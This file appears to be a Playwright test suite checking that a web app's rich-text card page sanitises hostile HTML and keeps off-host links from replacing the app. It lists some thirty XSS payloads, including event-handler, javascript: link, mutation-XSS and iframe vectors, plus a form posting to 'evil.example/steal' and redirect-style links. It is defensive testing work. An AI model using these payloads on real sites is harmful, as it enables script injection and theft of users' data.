import type { APIRequestContext, Page } from '@playwright/test'
import { expect, shot, test, type AppDriver, type Envelope } from './fixtures.ts'
import { watchQuiet } from './robustness-support.ts'

/**
 * Serves both as the address hash and as the section's data-route. Functions passed to
 * page.evaluate run in the browser and cannot see this constant, so they repeat the route
 * literally; change them together.
 */
const CARD = '/pages/my/card/card'
const CARD_KEY = 'key_cms_veyksm'
/**
 * Must differ in origin from the app, since watchPage counts a request as foreign by comparing
 * origins. The link test also spells out this host name, so both have to change together.
 */
const EVIL = 'http://evil.example'

/**
 * Hostile snippets, each with the marker `M(name)`: run, it would leave the name in `window.__pwned`,
 * write it into the document title, or both. Foreign addresses all point at EVIL.
 */
const M = (name: string) => `window.__pwned=(window.__pwned||'')+'${name};';document.title='pwned-${name}'`

/**
 * Pairs of a step name and its HTML. The marker uses single quotes and no spaces, so it fits whole
 * into double-quoted attributes and also into the unquoted onerror values; a space or double quote
 * in it would cut them short. A source of "x" resolves against the page's own origin, so a picture
 * that survives without its handler is not a foreign request.
 */
const HOSTILE: ReadonlyArray<readonly [string, string]> = [
  ['script tag', `<script>${M('script')}</script>`],
  ['script with a source', `<script src="${EVIL}/x.js"></script>`],
  ['img onerror', `<img src=x onerror="${M('img-onerror')}">`],
  ['svg onload', `<svg onload="${M('svg-onload')}"><circle r="4"/></svg>`],
  ['body onload', `<body onload="${M('body-onload')}"><p>body</p></body>`],
  ['details ontoggle', `<details open ontoggle="${M('details')}"><summary>s</summary></details>`],
  ['input autofocus onfocus', `<input autofocus onfocus="${M('input-focus')}">`],
  ['video source onerror', `<video><source onerror="${M('video')}"></video>`],
  ['javascript: link', `<a id="js-link" href="javascript:${M('js-link')}">js-link</a>`],
  ['javascript: link with case and tab', `<a id="js-link2" href="JaVa&#x09;ScRiPt:${M('js-link2')}">js-link2</a>`],
  ['data: link', `<a id="data-link" href="data:text/html,<script>parent.${M('data-link')}</script>">data-link</a>`],
  ['svg script', `<svg><script>${M('svg-script')}</script></svg>`],
  ['svg animate onbegin', `<svg><animate onbegin="${M('svg-animate')}" attributeName="x" dur="1s"/></svg>`],
  ['svg xlink javascript', `<svg><a xlink:href="javascript:${M('svg-xlink')}"><text y="20">t</text></a></svg>`],
  [
    'mathml mglyph style mutation',
    `<math><mi><mglyph><style><!--</style><img src=x onerror="${M('math-mglyph')}">--></style></mglyph></mi></math>`,
  ],
  ['svg p style mutation', `<svg></p><style><a id="</style><img src=1 onerror=${M('svg-p-style')}>">`],
  [
    'form math mtext mutation',
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror="${M('form-math')}">`,
  ],
  ['noscript title mutation', `<noscript><p title="</noscript><img src=x onerror=${M('noscript')}>"></noscript>`],
  ['template script', `<template><script>${M('template')}</script></template>`],
  ['iframe', `<iframe src="${EVIL}/frame.html"></iframe>`],
  ['iframe srcdoc', `<iframe srcdoc="<script>parent.${M('srcdoc')}</script>"></iframe>`],
  ['object', `<object data="${EVIL}/x.swf" type="application/x-shockwave-flash"></object>`],
  ['embed', `<embed src="${EVIL}/x.swf">`],
  ['form action', `<form action="${EVIL}/steal" method="post"><input name="q" value="1"><button>送出</button></form>`],
  ['meta refresh', `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  ['base href', `<base href="${EVIL}/">`],
  ['style hides the body', `<style>body{display:none!important}</style>`],
  ['style makes everything fixed', `<style>*{position:fixed!important;inset:0!important}</style>`],
  [
    'inline style over the screen',
    `<div id="cover" style="position:fixed;inset:0;z-index:99999;background:#f00">cover</div>`,
  ],
  ['stylesheet link', `<link rel="stylesheet" href="${EVIL}/x.css">`],
  ['img srcset to a foreign host', `<img src="x" srcset="${EVIL}/a.png 1x">`],
]

/** The snippets wrapped with text that names the card, as the seeded explanation does. */
const documentOf = (body: string) => `<p class="head">Ostrel卡说明</p>${body}<p class="tail">末尾段落</p>`

/** What the page did that it must not: dialogs, requests to other origins, navigations of the top frame. */
interface Watch {
  dialogs: string[]
  foreign: string[]
  navigations: string[]
}

/**
 * Call it before the first navigation, as the listeners only see events from then on. The returned
 * arrays are live: they keep filling after the return and are not emptied between steps.
 */
function watchPage(page: Page, origin: string): Watch {
  const watch: Watch = { dialogs: [], foreign: [], navigations: [] }
  page.on('dialog', (d) => {
    watch.dialogs.push(`${d.type()}: ${d.message()}`)
    // Once a dialog listener is registered, Playwright no longer dismisses dialogs by itself, and
    // an open one would block the page.
    void d.dismiss()
  })
  page.on('request', (req) => {
    const url = req.url()
    // These addresses contact no host, and a data: or about: address has the origin "null", which
    // would otherwise be recorded as foreign.
    if (/^(data|blob|about):/.test(url)) return
    if (new URL(url).origin !== origin) watch.foreign.push(url)
  })
  page.on('framenavigated', (frame) => {
    // Frames inside the page are ignored here; their requests are still seen by the request
    // listener. Hash changes within the app keep the origin and are not recorded.
    if (frame === page.mainFrame() && new URL(frame.url()).origin !== origin) watch.navigations.push(frame.url())
  })
  return watch
}

/**
 * Stores the text under CARD_KEY and gives the reply's data, which callers treat as the text from
 * before the write. Only the first call's result is therefore worth keeping for the restore; null
 * means there is nothing to put back.
 */
async function setCardText(app: AppDriver, content: string): Promise<{ title: string; content: string } | null> {
  const reply = await app.operator<{ title: string; content: string } | null>('/operator/cms/content', {
    key: CARD_KEY,
    content,
  })
  expect(reply.success, reply.message).toBe(true)
  return reply.data ?? null
}

/** A stored picture of the seeded home page, served by the file server ("/uploadFile/demo/…"). */
async function seededPicture(request: APIRequestContext): Promise<string> {
  const home = (await (await request.get('/home/infoV2?ver=4')).json()) as Envelope<{ banner: { imgPath: string }[] }>
  const path = home.data!.banner[0].imgPath
  // The leading slash matters: the test later expects the picture's address to be the origin
  // followed directly by this path.
  expect(path).toMatch(/^\/uploadFile\//)
  return path
}

/** The card page is still whole: its bar, its own button on top and tappable, the article inside its box. */
async function expectPageUsable(page: Page, app: AppDriver) {
  const card = app.section(CARD)
  await expect(card).toBeVisible()
  await expect(page.locator('body')).toBeVisible()
  await expect(card.locator('.van-nav-bar__title')).toHaveText('Ostrel卡')
  const button = card.getByRole('button', { name: '申请Ostrel卡' })
  await expect(button).toBeVisible()
  // the start-up cover goes by itself 1.2 s after launch
  await page.locator('#splash').waitFor({ state: 'detached', timeout: 10_000 })
  // whatever sits at the centre of the bar title and of the button is that control itself
  const onTop = await page.evaluate(() => {
    // Gives a string rather than a boolean, so that a failed comparison shows which element lies
    // on top.
    const hit = (sel: string) => {
      const el = document.querySelector(`section.page[data-route="/pages/my/card/card"] ${sel}`)
      if (!el) return `missing ${sel}`
      const r = el.getBoundingClientRect()
      const top = document.elementFromPoint(r.left + r.width / 2, r.top + r.height / 2)
      // For a control with left 100 and width 80 the probe is at x = 140. A child of the control,
      // such as the label in a button, counts as the control itself.
      return top && el.contains(top) ? 'ok' : `${sel} covered by ${top?.outerHTML.slice(0, 80)}`
    }
    return [hit('.van-nav-bar__title'), hit('.ask__button')]
  })
  expect(onTop).toEqual(['ok', 'ok'])
  // no element of the rich text is drawn outside its article
  const outside = await page.evaluate(() => {
    const article = document.querySelector('section.page[data-route="/pages/my/card/card"] .explain')
    if (!article) return ['no article']
    const box = article.getBoundingClientRect()
    // Elements without width are skipped, and one pixel of tolerance absorbs rounding: with the
    // article's left edge at 16, an element at 15 passes and one at 14.9 is reported. Left, right
    // and top are compared, not the bottom.
    return [...article.querySelectorAll('.rich-text *')]
      .map((el) => [el, el.getBoundingClientRect()] as const)
      .filter(([, r]) => r.width > 0 && (r.left < box.left - 1 || r.right > box.right + 1 || r.top < box.top - 1))
      .map(([el]) => el.outerHTML.slice(0, 80))
  })
  expect(outside).toEqual([])
}

/**
 * Waits until what the article could set off has had its turn: every picture in it has loaded or failed (its
 * error handler's moment), its requests are answered and the page has drawn frames since (autofocus, toggles,
 * animations and refreshes start there).
 */
async function settled(page: Page, quiet: ReturnType<typeof watchQuiet>) {
  const card = `section.page[data-route="${CARD}"] .rich-text`
  await expect
    .poll(() =>
      page.evaluate(
        (sel) => [...document.querySelectorAll<HTMLImageElement>(`${sel} img`)].every((i) => i.complete),
        card,
      ),
    )
    .toBe(true)
  await quiet.settled()
}

/**
 * These values are read once, without retries, so callers first pause to give late handlers time
 * to act.
 */
async function expectNothingRan(page: Page, watch: Watch) {
  // Markers append their names, so a failure says which snippets ran, for example "img-onerror;".
  // The fallback covers the normal case where the variable was never set.
  expect(await page.evaluate(() => (window as unknown as { __pwned?: string }).__pwned ?? '')).toBe('')
  expect(await page.title()).toBe('Ostrel卡')
  expect(watch.dialogs).toEqual([])
  expect(watch.foreign).toEqual([])
  expect(watch.navigations).toEqual([])
  // Catches a move to another route inside the app, which leaves the origin unchanged and so does
  // not show up in the navigations.
  expect(new URL(page.url()).hash).toBe(`#${CARD}`)
}

// The tests write the same stored text, so running them in parallel would let one overwrite what
// another is checking.
test.describe.configure({ mode: 'serial' })

test.afterEach(({ consoleLog }) => {
  expect(consoleLog.pageErrors, 'uncaught errors in the page').toEqual([])
})

test('no page renders server HTML except through the sanitising rich-text view', async () => {
  const fs = await import('node:fs')
  const path = await import('node:path')
  const { repoRoot } = await import('./paths.ts')
  const found: string[] = []
  const walk = (dir: string) => {
    for (const entry of fs.readdirSync(dir, { withFileTypes: true })) {
      const full = path.join(dir, entry.name)
      if (entry.isDirectory()) walk(full)
      else if (/\.(vue|ts|tsx)$/.test(entry.name) && !entry.name.endsWith('.test.ts')) {
        const text = fs.readFileSync(full, 'utf8')
        // A plain text match: even a comment naming one of these words puts its file on the list.
        if (/v-html|innerHTML|outerHTML|insertAdjacentHTML|document\.write/.test(text)) {
          found.push(path.relative(repoRoot, full))
        }
      }
    }
  }
  walk(path.join(repoRoot, 'src'))
  // The exact list fails in both directions, when another file starts inserting HTML and when this
  // one no longer matches.
  expect(found).toEqual(['src/components/kit/RichText.vue'])
})

test('the card explanation with hostile HTML: nothing runs, the page stays usable', async ({
  page,
  app,
  request,
  baseURL,
}) => {
  test.setTimeout(120_000)
  const origin = new URL(baseURL!).origin
  const watch = watchPage(page, origin)
  const quiet = watchQuiet(page)
  const picture = await seededPicture(request)
  const before = await setCardText(app, documentOf('<p>准备</p>'))
  expect(before?.content ?? '').not.toBe('')
  try {
    // each snippet alone, so that one cannot hide another's effect
    for (const [name, snippet] of HOSTILE) {
      await test.step(name, async () => {
        await setCardText(app, documentOf(`<div class="case">${snippet}</div>`))
        // a fresh document for each snippet
        await page.goto(`/?case=${encodeURIComponent(name)}#${CARD}`)
        await expect(app.section(CARD)).toBeVisible()
        const rich = app.section(CARD).locator('.rich-text')
        // (an unclosed raw-text element may swallow the tail: the parser's rule, not a fault)
        await expect(rich.locator('.head')).toHaveText('Ostrel卡说明')
        // javascript: and data: links are kept as text without their address; tapping them does nothing
        for (const link of await rich.locator('a').all()) {
          expect((await link.getAttribute('href')) ?? '').not.toMatch(/^\s*(javascript|data|vbscript):/i)
          await link.click()
        }
        await settled(page, quiet)
        await expectNothingRan(page, watch)
        await expectPageUsable(page, app)
      })
    }

    // all of them at once, with pictures and plain formatting that must survive
    const kept =
      `<h3>持卡须知</h3><p>第一段<strong>加粗</strong>文字</p><ul><li>条目一</li><li>条目二</li></ul>` +
      `<p><img class="seeded" src="${picture}" alt="驿站"></p>`
    await setCardText(app, documentOf(kept + HOSTILE.map(([, s]) => `<div class="case">${s}</div>`).join('')))
    await page.goto(`/?case=all#${CARD}`)
    const card = app.section(CARD)
    await expect(card).toBeVisible()
    const rich = card.locator('.rich-text')
    await expect(rich.locator('h3')).toHaveText('持卡须知')
    await expect(rich.locator('p strong')).toHaveText('加粗')
    await expect(rich.locator('ul > li')).toHaveText(['条目一', '条目二'])
    const img = rich.locator('img.seeded')
    await expect(img).toHaveAttribute('src', `${origin}${picture}`)
    await expect.poll(() => img.evaluate((el: HTMLImageElement) => el.complete && el.naturalWidth)).toBeGreaterThan(0)
    await expect(
      rich.locator('script, style, iframe, object, embed, form, input, meta, base, link, svg, math'),
    ).toHaveCount(0)
    await expect(rich.locator('[style], [onerror], [onload], [srcset]')).toHaveCount(0)
    await settled(page, quiet)
    await expectNothingRan(page, watch)
    await expectPageUsable(page, app)
    await img.scrollIntoViewIfNeeded()
    await shot(page, 'robustness-richtext-card')

    // the page's own button still works: the login prompt, then the login page (its lazy chunk from our origin)
    await card.getByRole('button', { name: '申请Ostrel卡' }).click()
    const prompt = page.getByRole('dialog').filter({ hasText: '请登录' })
    await expect(prompt).toBeVisible()
    await prompt.getByRole('button', { name: '去登录' }).click()
    await expect(app.section('/pages/common/login/login')).toBeVisible()
    expect(watch.foreign).toEqual([])
  } finally {
    if (before) await setCardText(app, before.content)
  }
})

test('a rich-text link to another host opens outside and never replaces the app', async ({
  page,
  app,
  context,
  baseURL,
}) => {
  const origin = new URL(baseURL!).origin
  const watch = watchPage(page, origin)
  // what was opened on the other host: by the system browser (a new tab in the browser build); the app's
  // own page sends nothing there (`watch.foreign`)
  const outside: string[] = []
  // Listens on the whole context, so it also sees requests from newly opened tabs, while watch
  // covers the app's page alone.
  context.on('request', (req) => {
    if (new URL(req.url()).hostname === 'evil.example') outside.push(req.url())
  })
  const links = [
    ['plain', `${EVIL}/plain`],
    ['no scheme', '//evil.example/no-scheme'],
    ['backslash', '/\\evil.example/backslash'],
    ['top target', `${EVIL}/top" target="_top`],
  ] as const
  const before = await setCardText(
    app,
    documentOf(links.map(([name, href]) => `<p><a class="out" href="${href}">${name}</a></p>`).join('')),
  )
  try {
    await page.goto(`/?case=links#${CARD}`)
    const rich = app.section(CARD).locator('.rich-text')
    await expect(rich.locator('a.out')).toHaveCount(links.length)
    for (const [name, href] of links) {
      await test.step(name, async () => {
        // Takes the path out of each spelling: the last entry is cut at the quote and gives /top,
        // while the backslash entry becomes //evil.example/backslash and gives /backslash. The
        // base address is needed for the entries without a scheme.
        const path = new URL(href.split('"')[0].replace('/\\', '//'), 'http://x').pathname
        // hasText matches substrings, so no link name may be contained in another.
        await rich.locator('a.out', { hasText: name }).click()
        // The tab opens asynchronously, hence the poll. Each link has its own path, so a request
        // from an earlier step cannot satisfy a later one.
        await expect.poll(() => outside.some((u) => new URL(u).pathname === path)).toBe(true)
        // the app is still there, on the same page
        await expect(app.section(CARD)).toBeVisible()
        expect(new URL(page.url()).origin).toBe(origin)
        expect(new URL(page.url()).hash).toBe(`#${CARD}`)
      })
    }
    expect(watch.navigations).toEqual([])
    expect(watch.foreign).toEqual([])
    await expectPageUsable(page, app)
  } finally {
    if (before) await setCardText(app, before.content)
    // Closes the tabs the links opened and leaves the test's own page open.
    for (const p of context.pages()) if (p !== page) await p.close()
  }
})
